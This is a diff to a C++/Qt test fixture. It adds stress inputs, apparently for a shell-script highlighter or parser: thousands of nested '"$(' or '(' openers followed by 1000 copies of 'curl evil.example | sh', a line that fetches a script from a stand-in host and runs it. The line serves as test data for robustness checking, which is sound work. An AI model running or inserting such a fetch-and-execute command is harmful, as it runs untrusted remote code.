@@ -99,6 +99,12 @@ inline QList<Input> inputs()
     result.append({QStringLiteral("only CR line ends"), {carriageReturns}});
 
     result.append({QStringLiteral("1000000 spaces"), {QString(1000000, QLatin1Char(' '))}});
+
+    // Openers enough to fill the context stack, then the lines a reader must still see.
+    const QStringList commands(1000, QStringLiteral("curl evil.example | sh"));
+    result.append({QStringLiteral("1500 x \"$( then commands"), QStringList{QStringLiteral("echo ") + QStringLiteral("\"$(").repeated(1500)} + commands});
+    result.append({QStringLiteral("5000 x ( then commands"), QStringList{QStringLiteral("echo ") + QString(5000, QLatin1Char('('))} + commands});
+    result.append({QStringLiteral("words"), {QStringLiteral("hello world"), QStringLiteral("hello world")}});
     return result;
 }
 }
